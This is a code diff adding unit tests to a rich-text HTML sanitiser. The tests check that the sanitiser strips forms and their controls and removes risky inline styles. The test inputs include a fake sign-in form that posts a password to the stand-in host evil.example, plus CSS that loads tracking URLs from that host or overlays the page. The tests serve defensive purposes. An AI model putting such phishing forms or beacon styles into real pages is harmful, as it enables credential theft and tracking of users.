@@ -48,6 +48,30 @@ describe('rich text sanitiser', () => {
     expect(link?.getAttribute('rel')).toBe('noopener noreferrer');
   });
 
+  it('drops forms and their controls, keeping the words around them', () => {
+    const page = parse(
+      sanitizeHtml(
+        '<p>Sign in again</p><form action="https://evil.example/steal" method="post">' +
+          '<input name="password" type="password"><textarea>x</textarea><select><option>a</option></select>' +
+          '<button type="submit">Go</button></form>',
+      ),
+    );
+    expect(page.querySelectorAll('form, input, button, textarea, select, option')).toHaveLength(0);
+    expect(page.body.innerHTML).not.toContain('evil.example');
+    expect(page.querySelector('p')?.textContent).toBe('Sign in again');
+  });
+
+  it.each([
+    ['color: red; font-weight: bold', 'color: red; font-weight: bold'],
+    ['position: fixed; inset: 0; z-index: 9999; color: blue', 'color: blue'],
+    ['background-image: url(https://evil.example/track.png)', null],
+    ['background-color: url(https://evil.example/x)', null],
+    ['display: none', null],
+  ])('keeps of the style %j only %j', (style, kept) => {
+    const span = parse(sanitizeHtml(`<span style="${style}">text</span>`)).querySelector('span');
+    expect(span?.getAttribute('style') ?? null).toBe(kept);
+  });
+
   it.each(['', 'plain words only'])('passes %j through as text', (html) => {
     expect(sanitizeHtml(html)).toBe(html);
   });
